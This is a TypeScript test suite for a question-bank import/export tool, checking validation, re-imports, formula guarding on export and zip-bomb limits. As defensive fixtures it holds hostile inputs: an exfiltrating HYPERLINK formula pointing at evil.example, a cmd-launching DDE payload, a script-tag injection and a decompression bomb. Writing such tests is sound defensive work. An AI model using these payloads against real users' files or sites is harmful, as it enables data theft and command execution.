import fs from 'node:fs'
import path from 'node:path'
import { randomUUID } from 'node:crypto'
import { spawnSync } from 'node:child_process'
import { afterEach, beforeEach, describe, expect, it } from 'vitest'
import { buildTestApp, signedInAgent, type TestApp } from './helpers.ts'
import { parse as parseCsv } from 'csv-parse/sync'
import ExcelJS from 'exceljs'
import { guardCell, readBank, unguardCell } from '../src/bank/files.ts'
import { importBank } from '../src/bank/import.ts'
import { exportBank } from '../src/bank/export.ts'
import { workbookEntries, writeZip } from './zip-writer.ts'

const SAMPLE = fileURLToPathSafe('../../samples/question-bank.csv')
const CLI = fileURLToPathSafe('../src/bank/cli.ts')
const PEAK_RSS = fileURLToPathSafe('./peak-rss.ts')

function fileURLToPathSafe(rel: string) {
  return new URL(rel, import.meta.url).pathname
}

let t: TestApp
// The store starts without seed data because the tests assert exact counts and whole lists of
// papers, which rows already present would upset.
beforeEach(async () => {
  t = await buildTestApp({ seed: false })
})
afterEach(() => t.close())

/**
 * The app is a parameter because the export tests load into a second store besides t. Refused rows
 * come back in the report, so a caller has to look at refused or messages; the promise resolves
 * all the same.
 */
const load = async (app: TestApp, file: string) => importBank(app.store, await readBank(file))

/**
 * Writing a name again replaces the file, which the re-import test uses for its changed bank. The
 * directory is also the one the command tests resolve relative names against.
 */
function write(name: string, text: string): string {
  const file = path.join(t.dataDir, name)
  fs.writeFileSync(file, text)
  return file
}

/**
 * These 14 columns fix the order in which row() writes its cells. Tests that need another layout
 * edit this string and must prefix or append the matching cells to the row themselves.
 */
const HEADER = 'category,subject,paper,source,year,kind,stem,A,B,C,D,answer,explanation,score'
const CAT = '考试类/测试组/测试考试'
/** One row of a single-choice paper 卷一; `over` replaces cells by column name. */
function row(stem: string, over: Record<string, string> = {}, paper = '卷一'): string {
  // `over` is spread last, so it also beats the paper argument: { paper: '' } gives a row without
  // a title. C and D are blank by default, which is why the messages below speak of options A–B.
  const cells: Record<string, string> = { category: CAT, subject: '科目甲', paper, source: '真题', year: '2025', kind: '单选', stem, A: '甲', B: '乙', C: '', D: '', answer: 'A', explanation: '', score: '1', ...over }
  // Cells are joined without quoting, so a value holding a comma, quote or line break must arrive
  // already quoted, with its inner quotes doubled.
  return HEADER.split(',').map((c) => cells[c]).join(',')
}

/**
 * Sorting by id gives the order in which the papers were inserted, so the expected lists follow
 * the order of the file.
 */
async function papersNamed(app: TestApp) {
  return (await app.store.db.selectFrom('test_paper').select('title').orderBy('id').execute()).map((p) => p.title)
}

/**
 * Reads through the API, so it shows what a candidate's page would receive. The service holds a
 * copy of a paper for a while, so after a re-import the tables are the place to look.
 */
async function paperQuestions(app: TestApp, title: string) {
  const paper = await app.store.db.selectFrom('test_paper').select('id').where('title', '=', title).executeTakeFirstOrThrow()
  return (await app.app.inject(`/api/znMoocCase/testPaperById/${paper.id}`)).json().data as { id: number; topicName: string; topicType: number; reference: string; option: { id: string; content: string }[] }[]
}

describe('importing a question bank', () => {
  it('loads the sample into a fresh store, and the service lists and serves its papers', async () => {
    const report = await load(t, SAMPLE)
    expect(report).toMatchObject({
      categories: 3,
      subjects: 3,
      papers: { added: 4, updated: 0, unchanged: 0, refused: 0 },
      questions: { added: 12, updated: 0, unchanged: 0, refused: 0, removed: 0, kept: 0 },
      messages: [],
      refused: false,
    })
    const tree = (await t.app.inject('/api/znMoocProfession/selectOneTwoThrees1')).json().data
    expect(JSON.stringify(tree)).toContain('中级会计师')
    const category = await t.store.db.selectFrom('profession').select('id').where('name', '=', '中级会计师').executeTakeFirstOrThrow()
    const listed = (await t.app.inject(`/api/znTestPaper/selectTestPapers?code=1&id=${category.id}&type=0`)).json().data
    // Sorting both pairs by their joined text makes the check independent of the order in which
    // the service lists the papers.
    expect(listed.map((p: { title: string; topicType: number }) => [p.title, p.topicType]).sort()).toEqual([
      ['中级会计师免费练习：《经济法》判断题', 2],
      ['中级会计师免费练习：《财务管理》多选专项', 1],
    ])
    const single = await paperQuestions(t, '2025年中级会计师《中级会计实务》真题（单选）')
    // One paper may mix fill-in questions (5) with one other kind, here single choice (0). A
    // fill-in question has its text as the reference where a choice has a letter.
    expect(single.map((q) => [q.topicType, q.reference])).toEqual([[0, 'B'], [0, 'B'], [0, 'A'], [5, '预计使用寿命的年数总和']])
    expect(single[0]!.option.map((o) => `${o.id}:${o.content}`)).toEqual(['A:出售固定资产的净收益', 'B:与日常活动无关的政府补助', 'C:出租包装物的租金收入', 'D:交易性金融资产的公允价值变动'])
    const judge = await paperQuestions(t, '中级会计师免费练习：《经济法》判断题')
    // True/false questions are served with the fixed options 正确 and 错误, so their reference is a
    // letter too: A for true, B for false.
    expect(judge.map((q) => [q.reference, q.option.map((o) => o.content).join('/')])).toEqual([['A', '正确/错误'], ['B', '正确/错误'], ['A', '正确/错误']])
    // The key column of the file is stored as bank_key, which finds the question here without
    // knowing its id.
    const written = await t.store.db.selectFrom('moc_case').select(['topic_type', 'scoring_points', 'case_explain']).where('bank_key', '=', 'zj-zh-001').executeTakeFirstOrThrow()
    expect(written).toMatchObject({ topic_type: 3, scoring_points: '判断为非同一控制下企业合并（2分）|商誉计算正确（3分）' })
    expect(written.case_explain).toContain('<p>合并前甲、乙公司不存在关联方关系。</p>')
  })

  it('changes nothing when the same file is imported again', async () => {
    await load(t, SAMPLE)
    const before = await t.store.db.selectFrom('moc_case').select(['id', 'topic_name']).orderBy('id').execute()
    const again = await load(t, SAMPLE)
    expect(again).toMatchObject({ categories: 0, subjects: 0, papers: { added: 0, updated: 0, unchanged: 4 }, questions: { added: 0, updated: 0, unchanged: 12, removed: 0 }, refused: false })
    // Comparing the ids as well as the stems shows that the rows stayed where they were; deleting
    // and inserting them again would give the same texts under new ids.
    expect(await t.store.db.selectFrom('moc_case').select(['id', 'topic_name']).orderBy('id').execute()).toEqual(before)
  })

  // Each case spoils the second question of 卷一. The header is row 1 and 第一题 row 2, so the messages
  // name row 3. The overlong stem has 20,001 characters, one past the limit of 20,000.
  it.each([
    ['an answer outside the options', { answer: 'Z' }, '第3行：答案 Z 不在选项 A–B 中'],
    ['a multiple choice with one letter', { kind: '多选', answer: 'A' }, '第3行：多选题的答案至少两个字母，实为“A”'],
    ['a single choice with two letters', { answer: 'AB' }, '第3行：单选题的答案应为一个字母，实为“AB”'],
    ['an unknown kind', { kind: '简答' }, '第3行：题型“简答”应为 单选、多选、判断、问答、论文、填空 或 0–5'],
    ['a choice without options', { A: '', B: '' }, '第3行：选择题至少要有选项 A 和 B'],
    ['a gap in the options', { B: '', C: '丙' }, '第3行：选项 C 前缺少选项 B'],
    ['options on a written question', { kind: '问答', answer: '要点' }, '第3行：问答题不应有选项（列 B 有内容）'],
    ['a score that is no number', { score: '两分' }, '第3行：分值“两分”应为 0–1000 的数'],
    ['a negative score', { score: '-1' }, '第3行：分值“-1”应为 0–1000 的数'],
    ['an unknown source', { source: '练习' }, '第3行：来源“练习”应为 真题、免费、模拟 或 0–2'],
    ['a kind that differs from the paper', { kind: '判断' }, '第3行：题型 判断 与本试卷第2行的 单选 不一致（填空题之外，一份试卷的题目同一题型）'],
    ['a year that differs from the paper', { year: '2024' }, '第3行：试卷《卷一》的年份“2024”与其他行的“2025”不一致'],
    ['an empty stem', { stem: '' }, '第3行：缺少题干'],
    ['a stem past its length', { stem: '长'.repeat(20_001) }, '第3行：题干超过 20000 字'],
    ['the stem of the row before', { stem: '第一题' }, '第3行：题干与第2行相同（没有 key 的题目以试卷和题干区分）'],
  ])('refuses the whole paper for %s, naming the row, and imports the others', async (_case, over, message) => {
    const file = write('bank.csv', [HEADER, row('第一题'), row('第二题', over), row('别的题', {}, '卷二')].join('\n'))
    const report = await load(t, file)
    // One bad row holds back its whole paper, so a candidate does not get a paper with questions
    // missing. 卷一 has 2 rows, hence 2 refused questions although a single row is at fault, while
    // 卷二 brings in its 1.
    expect(report.messages).toEqual([message, '试卷《卷一》有 1 行被拒，整卷 2 题未导入'])
    expect(report).toMatchObject({ refused: true, papers: { added: 1, refused: 1 }, questions: { added: 1, refused: 2 } })
    expect(await papersNamed(t)).toEqual(['卷二'])
  })

  it.each([
    ['a category of two levels', { category: '考试类/测试组' }, '第3行：分类“考试类/测试组”应为“一级/二级/三级”的三级名称'],
    ['no paper title', { paper: '' }, '第3行：缺少试卷名称'],
  ])('refuses only the row when its paper cannot be told (%s)', async (_case, over, message) => {
    // The spoiled row cannot be assigned to 卷一, so that paper does not count as damaged: it is
    // imported with its other question. That gives 2 papers, 2 questions and 1 refused row, and no
    // message about a whole paper.
    const report = await load(t, write('bank.csv', [HEADER, row('第一题'), row('第二题', over), row('别的题', {}, '卷二')].join('\n')))
    expect(report.messages).toEqual([message])
    expect(report).toMatchObject({ refused: true, papers: { added: 2, refused: 0 }, questions: { added: 2, refused: 1 } })
    expect(await papersNamed(t)).toEqual(['卷一', '卷二'])
  })

  it.each([
    ['a column missing', HEADER.replace(',explanation', ''), '第1行：缺少列 explanation'],
    ['an unknown column', `${HEADER},remark`, '第1行：不认识的列 remark（列名须为 category、subject、paper、source、year、kind、stem、A、B、C、D、answer、explanation、score、case、minutes、cover、key、points、E、F、G、H 之一）'],
  ])('imports nothing from a file with %s', async (_case, header, message) => {
    const report = await load(t, write('bank.csv', [header, row('第一题')].join('\n')))
    // A wrong header is reported once and ends the import before the rows are judged. In the case
    // of the missing column the row has a cell too many, yet no second message appears.
    expect(report.messages).toEqual([message])
    expect(report.refused).toBe(true)
    expect(await papersNamed(t)).toEqual([])
  })

  // The multiple choice case fills option C because its answer names it; with the default A and B
  // the row would be refused. The true/false and fill-in cases blank A and B.
  it.each([
    ['a lower-case answer', { answer: 'b' }, '单选', 'B'],
    ['a multiple choice with separators, out of order', { kind: '1', C: '丙', answer: 'c、a' }, '多选', 'AC'],
    ['a true/false question by its word', { kind: '判断题', A: '', B: '', answer: '错' }, '判断', 'B'],
    ['kind and source by their codes', { kind: '5', source: '2', A: '', B: '', answer: '北京' }, '填空', '北京'],
  ])('reads %s', async (_case, over, kind, answer) => {
    expect((await load(t, write('bank.csv', [HEADER, row('第一题', over)].join('\n')))).refused).toBe(false)
    // The export writes the normal form of what was stored, so reading it back shows the result of
    // the import: 'c、a' has become 'AC', and kind '1' has become 多选.
    const out = path.join(t.dataDir, 'out.json')
    await exportBank(t.store, out)
    expect((await readBank(out)).rows.map((r) => [r.cells.kind, r.cells.answer])).toEqual([[kind, answer]])
  })

  it('refuses a row with a cell under no column name, or more cells than the header', async () => {
    // The trailing comma gives the header a 15th column without a name. 第一题 has text there and is
    // refused; 第二题 ends after 14 cells and is imported, though both belong to 卷一. A malformed row
    // is thus refused alone, without its paper.
    const report = await load(t, write('bank.csv', [`${HEADER},`, `${row('第一题')},多余`, row('第二题')].join('\n')))
    expect(report.messages).toEqual(['第2行：第 15 列有内容，但表头没有列名'])
    // Here the header has its usual 14 columns, so the extra cell lies beyond the header and gets
    // a different message.
    const more = await load(t, write('more.csv', [HEADER, `${row('第三题')},多余`].join('\n')))
    expect(more.messages).toEqual(['第2行：有 15 列，表头只有 14 列'])
    expect(await t.store.db.selectFrom('moc_case').select('topic_name').execute()).toEqual([{ topic_name: '第二题' }])
  })

  it('reads quoted cells with commas, quotes and line breaks, a byte order mark and Windows line ends', async () => {
    // The byte order mark must not stick to the first column name, or category would count as
    // unknown and the file be refused. The line break inside the quotes belongs to the stem; the
    // record ends at the \r\n.
    const file = write('bank.csv', `\uFEFF${HEADER}\r\n${row('"甲，乙, 和""丙""\n第二行"')}\r\n`)
    expect((await load(t, file)).refused).toBe(false)
    expect((await paperQuestions(t, '卷一'))[0]!.topicName).toBe('甲，乙, 和"丙"\n第二行')
  })

  it('keeps the formatting of HTML and drops what would run', async () => {
    await load(t, write('bank.csv', [HEADER, row('"<p onclick=""x()"">题<script>alert(1)</script><b>干</b></p>"')].join('\n')))
    // The script goes together with its content and the p loses its onclick, while the p and b
    // elements themselves stay.
    expect((await paperQuestions(t, '卷一'))[0]!.topicName).toBe('<p>题<b>干</b></p>')
  })
})

describe('re-importing a changed bank', () => {
  it('updates questions in place, adds new ones, and removes only those nobody answered', async () => {
    const first = [HEADER.replace('category', 'key,category'), `k1,${row('第一题')}`, `k2,${row('第二题')}`, `,${row('第三题')}`, `,${row('第四题')}`]
    await load(t, write('bank.csv', first.join('\n')))
    const [q1, q2, q3] = await paperQuestions(t, '卷一')
    const paper = await t.store.db.selectFrom('test_paper').select('id').where('title', '=', '卷一').executeTakeFirstOrThrow()
    const me = await signedInAgent(t)
    // answered on the service, as the answering page saves them
    for (const q of [q1!, q3!]) {
      const saved = await me.post('/api/znExercise/isInsertUpdate', {
        answerTime: 60, rightAnswers: 'A', userAnswer: 'A', professionId: 1, testPaperId: 1, userName: '13800138000',
        caseId: q.id, grade: 1, type: 2, professionName: '卷一', questionTypes: 0, sole: randomUUID(),
      })
      expect(saved.json().code).toBe(200)
    }
    // k1 reworded and given a new right answer; 第二题 (k2) and 第三题 (answered) gone; 第四题 moved up; 第五题 new
    const changed = [HEADER.replace('category', 'key,category'), `k1,${row('第一题（改）', { answer: 'B' })}`, `,${row('第四题')}`, `,${row('第五题')}`]
    const report = await load(t, write('bank.csv', changed.join('\n')))
    expect(report).toMatchObject({ papers: { updated: 1 }, questions: { added: 1, updated: 2, unchanged: 0, removed: 1, kept: 1 }, refused: false })
    expect(report.messages).toEqual([`试卷《卷一》：题目“第三题”（编号 ${q3!.id}）已不在文件中，但已有作答，已停用，未删除`])
    // read from the store: the service's copy of the paper follows within its cache time
    const now = await t.store.db.selectFrom('moc_case').select(['id', 'topic_name as topicName', 'reference']).where('examination_id', '=', paper.id).orderBy('position').execute()
    expect(now.map((q) => [q.topicName, q.reference])).toEqual([['第一题（改）', 'B'], ['第四题', 'A'], ['第五题', 'A'], ['第三题', 'A']])
    expect(now[0]!.id).toBe(q1!.id)
    expect(now.map((q) => q.id)).not.toContain(q2!.id)
    // the answered question the file dropped stays for its answers, and is served to nobody
    const retired = await t.store.db.selectFrom('moc_case').select('id').where('examination_id', '=', paper.id).where('retired_at', 'is not', null).execute()
    expect(retired.map((q) => q.id)).toEqual([q3!.id])
    const answers = await t.store.db.selectFrom('exercise_answer').select('case_id').orderBy('case_id').execute()
    expect(answers.map((a) => a.case_id)).toEqual([q1!.id, q3!.id])
    // and the same changed file once more changes nothing
    expect((await load(t, write('bank.csv', changed.join('\n')))).questions).toMatchObject({ added: 0, updated: 0, removed: 0, kept: 1 })
  })
})

describe('imports at the same time', () => {
  it('lets one of two parallel imports run and refuses the other, which changes nothing', async () => {
    // The sheet is read beforehand so that both imports start in the same step, with no file
    // reading between them.
    const sheet = await readBank(SAMPLE)
    // allSettled waits for both and keeps the rejection as a value. Which of the two loses is left
    // open, so the check filters by status.
    const [a, b] = await Promise.allSettled([importBank(t.store, sheet), importBank(t.store, sheet)])
    const refused = [a, b].filter((r) => r.status === 'rejected')
    expect(refused.map((r) => String((r as PromiseRejectedResult).reason.message))).toEqual(['另一个题库导入正在进行，请稍后再试'])
    // The count is 12 and not 24, so the refused import left no questions of its own behind.
    expect(await t.store.db.selectFrom('moc_case').select((eb) => eb.fn.countAll<number>().as('n')).executeTakeFirstOrThrow()).toEqual({ n: 12 })
    // and once the first is done, the next import may run
    expect((await importBank(t.store, sheet)).questions.unchanged).toBe(12)
  })
})

describe('exporting the bank', () => {
  it.each(['csv', 'xlsx', 'json'])('writes a %s file that imports into a fresh store as the same catalogue', async (ext) => {
    await load(t, SAMPLE)
    const out = path.join(t.dataDir, `bank.${ext}`)
    expect(await exportBank(t.store, out)).toEqual({ papers: 4, questions: 12 })
    // A second, empty store is needed: in t the questions exist already and would be reported as
    // unchanged, which proves little about the file.
    const fresh = await buildTestApp({ seed: false })
    try {
      const report = await load(fresh, out)
      expect(report).toMatchObject({ papers: { added: 4 }, questions: { added: 12 }, refused: false })
      const again = path.join(fresh.dataDir, `again.${ext}`)
      await exportBank(fresh.store, again)
      const [a, b] = [await readBank(out), await readBank(again)]
      // Exporting the re-imported bank must give the same rows again, in the same order, so a cell
      // lost or altered on the way shows up here.
      expect(b.rows).toEqual(a.rows)
      const sample = await readBank(SAMPLE)
      // The sample may answer true/false questions with 对 or 错, but the export writes letters, so
      // these are translated first: 错 becomes B. An answer that is neither word passes through
      // unchanged.
      expect(a.rows.map((r) => [r.cells.key, r.cells.stem, r.cells.answer, r.cells.points])).toEqual(
        sample.rows.map((r) => [r.cells.key, r.cells.stem, r.cells.kind === '判断' ? { 对: 'A', 错: 'B' }[r.cells.answer!] ?? r.cells.answer : r.cells.answer, r.cells.points]),
      )
    } finally {
      // afterEach closes t alone, so this second app must be closed here, also when an expectation
      // above has failed.
      await fresh.close()
    }
  })

  /** Texts a spreadsheet would run as formulas, in every kind of cell a bank carries. */
  const FORMULAS = {
    paper: '=1+2',
    stem: '=HYPERLINK("https://evil.example/?"&A1,"点此查看")',
    A: "+cmd|' /C calc'!A0",
    B: '-2+3',
    C: '@SUM(A1:A9)',
    D: "'引号开头",
    explanation: '=A1',
  }

  /** The cells of an exported file as a spreadsheet reads them, header first, with no guard taken off. */
  async function rawCells(file: string): Promise<string[][]> {
    if (file.endsWith('.csv')) return parseCsv(fs.readFileSync(file), { bom: true })
    const book = new ExcelJS.Workbook()
    await book.xlsx.readFile(file)
    const out: string[][] = []
    book.worksheets[0]!.eachRow((r) => out.push((r.values as string[]).slice(1)))
    return out
  }

  it('reads a workbook whose own part comes after its sheet in the archive', async () => {
    const x = '<?xml version="1.0" encoding="UTF-8" standalone="yes"?>'
    const main = 'http://schemas.openxmlformats.org/spreadsheetml/2006/main'
    const entries = workbookEntries(['工期'])
    const sheet = entries.find((e) => e.name === 'xl/worksheets/sheet1.xml')!
    const workbook = entries.find((e) => e.name === 'xl/workbook.xml')!
    const shared = { name: 'xl/sharedStrings.xml', parts: [`${x}<sst xmlns="${main}" count="1" uniqueCount="1"><si><t>题干</t></si></sst>`] }
    // the order a writer may leave: relations, shared texts, the sheet, and only then the workbook
    const file = path.join(t.dataDir, 'late-workbook.xlsx')
    await writeZip(file, [...entries.filter((e) => e !== sheet && e !== workbook), shared, sheet, workbook])
    const bank = await readBank(file)
    expect(bank.header).toEqual(['stem'])
    expect(bank.rows.map((r) => r.cells)).toEqual([{ stem: '工期' }])
  })

  it.each(['csv', 'xlsx'])('writes formula-like texts to %s as text, and reads them back as they were', async (ext) => {
    const source = path.join(t.dataDir, 'formulas.json')
    fs.writeFileSync(source, JSON.stringify([{ category: CAT, subject: '科目甲', source: '真题', year: '2025', kind: '单选', answer: 'A', score: '1', ...FORMULAS }]))
    expect((await load(t, source)).refused).toBe(false)
    const out = path.join(t.dataDir, `bank.${ext}`)
    await exportBank(t.store, out)

    const [header, cells] = await rawCells(out)
    const cell = (name: string) => cells![header!.indexOf(name)]
    expect(Object.keys(FORMULAS).map(cell)).toEqual([
      "'=1+2",
      `'=HYPERLINK("https://evil.example/?"&A1,"点此查看")`,
      "'+cmd|' /C calc'!A0",
      "'-2+3",
      "'@SUM(A1:A9)",
      "''引号开头",
      "'=A1",
    ])

    const fresh = await buildTestApp({ seed: false })
    try {
      expect((await load(fresh, out)).questions.added).toBe(1)
      const [a, b] = [path.join(t.dataDir, 'a.json'), path.join(fresh.dataDir, 'b.json')]
      await exportBank(t.store, a)
      await exportBank(fresh.store, b)
      expect(JSON.parse(fs.readFileSync(b, 'utf8'))).toEqual(JSON.parse(fs.readFileSync(a, 'utf8')))
      expect(JSON.parse(fs.readFileSync(b, 'utf8'))[0]).toMatchObject(FORMULAS)
    } finally {
      await fresh.close()
    }
  })

  it.each(['=x', '+1', '-1', '@x', '\tx', '\rx', "'", "'=x", "''x", 'x=1', ''])('guards %j so that taking the guard off gives it back', (text) => {
    const guarded = guardCell(text)
    expect(/^[=+\-@\t\r]/.test(guarded)).toBe(false)
    expect(unguardCell(guarded)).toBe(text)
  })

  it.each([
    ["'x", "'x"],
    ["'=1", '=1'],
    ['x', 'x'],
  ])('reads a hand-written cell %j as %j', (cell, read) => {
    expect(unguardCell(cell)).toBe(read)
  })

  it('writes only the papers under --category, and refuses a category that does not exist', async () => {
    await load(t, SAMPLE)
    await load(t, write('bank.csv', [HEADER, row('第一题')].join('\n')))
    const out = path.join(t.dataDir, 'part.json')
    // A category of two levels takes in what lies below it. Of the 5 papers now stored, just 卷一 is
    // under 考试类/测试组, in its third level 测试考试.
    expect(await exportBank(t.store, out, { category: '考试类/测试组' })).toEqual({ papers: 1, questions: 1 })
    await expect(exportBank(t.store, out, { category: '考试类/没有' })).rejects.toThrow('没有分类“考试类/没有”')
  })
})

describe('Excel files that unpack to too much', () => {
  const MiB = 1024 * 1024
  /** 400 MiB of one letter: a cell that packs to a few hundred KB. */
  function* bigCell() {
    const piece = Buffer.alloc(MiB, 'A')
    for (let i = 0; i < 400; i++) yield piece
  }

  /** `npm run import -- FILE` in a process of its own, with the most memory it held. */
  function importInChild(file: string) {
    const r = spawnSync(process.execPath, ['--import', 'tsx', '--import', PEAK_RSS, CLI, 'import', file], {
      env: { ...process.env, DATA_DIR: t.dataDir, DATABASE_URL: t.config.databaseUrl ?? '', INIT_CWD: t.dataDir },
      encoding: 'utf8',
    })
    const peak = Number(/peak-rss-kb=(\d+)/.exec(r.stderr)?.[1]) / 1024
    return { status: r.status, stderr: r.stderr.replace(/\n?peak-rss-kb=\d+\n/, '').trim(), peakMiB: peak }
  }

  it.each([
    ['one cell of 400 MiB', undefined, '文件解压后过大（xl/worksheets/sheet1.xml 由 399 KiB 解压为 400.0 MiB，超过 100 倍）'],
    ['one cell of 400 MiB declared as 1 KiB', { size: 1024 }, '文件解压后过大（解压后至少 320.0 MiB，上限 320.0 MiB）'],
  ])('refuses %s before reading a row, and stays far under 600 MB', async (_n, declare, message) => {
    const file = path.join(t.dataDir, 'bomb.xlsx')
    await writeZip(file, workbookEntries(bigCell(), declare))
    expect(fs.statSync(file).size).toBeLessThan(600 * 1024)
    const r = importInChild(file)
    expect([r.status, r.stderr]).toEqual([2, message])
    expect(r.peakMiB).toBeLessThan(600)
    expect(await papersNamed(t)).toEqual([])
  })

  it('reads Chinese texts whole wherever the unpacked parts are cut into chunks', async () => {
    // Rows of three-byte characters, with one byte of padding more each: every chunk end falls
    // inside a character somewhere.
    const rows = Array.from({ length: 3000 }, (_, i) => row(`第${i}题${'x'.repeat(i % 3)}：建设工程项目管理的施工成本控制`, { A: `甲${'乙'.repeat(i % 7)}`, B: '丙' }))
    const file = path.join(t.dataDir, 'long.xlsx')
    const book = new ExcelJS.Workbook()
    const sheet = book.addWorksheet('题库')
    for (const line of [HEADER, ...rows]) sheet.addRow(line.split(','))
    await book.xlsx.writeFile(file)
    const read = await readBank(file)
    expect(read.rows).toHaveLength(3000)
    expect(read.rows.filter((r) => Object.values(r.cells).join('').includes('\uFFFD'))).toEqual([])
    expect(read.rows[2999]!.cells).toMatchObject({ stem: '第2999题xx：建设工程项目管理的施工成本控制', A: '甲乙乙乙', category: CAT })
  })
})

describe('the import command', () => {
  // The child process works on the store of t through the same data directory and database URL.
  // npm sets INIT_CWD to the directory it was called from; pointing it at dataDir lets a bare name
  // like 'bad.csv' be found.
  const run = (...args: string[]) =>
    spawnSync(process.execPath, ['--import', 'tsx', CLI, ...args], {
      env: { ...process.env, DATA_DIR: t.dataDir, DATABASE_URL: t.config.databaseUrl ?? '', INIT_CWD: t.dataDir },
      encoding: 'utf8',
    })

  it('prints the refused rows and the summary, and exits 1 after importing the whole papers', async () => {
    write('bad.csv', [HEADER, row('第一题', { answer: 'Z' }), row('别的题', {}, '卷二')].join('\n'))
    const r = run('import', 'bad.csv')
    expect(r.status).toBe(1)
    expect(r.stdout.trim().split('\n')).toEqual([
      '第2行：答案 Z 不在选项 A–B 中',
      '试卷《卷一》有 1 行被拒，整卷 1 题未导入',
      '分类：新增 3；科目：新增 1',
      '试卷：新增 1，更新 0，未变 0，拒绝 1',
      '题目：新增 1，更新 0，未变 0，拒绝 1，删除 0，停用 0（已有作答，未删除）',
    ])
    expect(await papersNamed(t)).toEqual(['卷二'])
  })

  // Exit code 2 with a message on stderr means the command could not start on a file. Code 1, as
  // above, means that the file was read but rows were refused.
  it.each([
    [['import', 'bank.txt'], 2, '不认识的文件类型“.txt”：请用 .csv、.xlsx 或 .json 文件'],
    [['import', 'missing.csv'], 2, '找不到文件'],
    [['import'], 2, 'usage: npm run import -- FILE'],
  ])('refuses %j with exit %i', (args, status, message) => {
    const r = run(...args)
    expect(r.status).toBe(status)
    expect(r.stderr).toContain(message)
  })
})
